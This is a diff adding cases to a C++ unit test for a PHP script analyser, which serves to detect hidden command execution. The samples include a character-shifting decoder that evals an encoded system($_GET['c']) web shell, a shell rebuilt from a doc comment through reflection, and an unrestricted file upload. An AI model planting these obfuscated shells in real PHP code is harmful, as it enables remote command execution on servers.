@@ -120,6 +120,10 @@ TEST(ScriptAnalyser, FindsPhpFlows) {
         {"uploads of a multiple field stored under their own names", "a.php",
          "<?php foreach ($_FILES['p']['error'] as $k => $e) move_uploaded_file($_FILES['p']['tmp_name'][$k], $_FILES['p']['name'][$k]);",
          TRisk::Certain, TSinkKind::FileWrite},
+        {"an encoder's own decoder function, run on its constant", "a.php",
+         "<?php if (!function_exists('d')) { function d($s) { $o = ''; for ($i = 0; $i < strlen($s); $i++) "
+         "{ $o .= chr(ord($s[$i]) - 1); } return $o; } }\neval(d('tztufn)%`HFU\\(d(^*<'));",
+         TRisk::Certain, TSinkKind::Command},
         {"code kept in a class's doc comment, read back by reflection", "a.php",
          "<?php\n/**\n * sys\n * tem\n */\nclass Doc { }\n$r = new ReflectionClass('Doc'); $d = $r->getDocComment();\n"
          "$f = substr($d, strpos($d, 'sys'), 3) . substr($d, strpos($d, 'tem'), 3); $f($_GET['c']);",
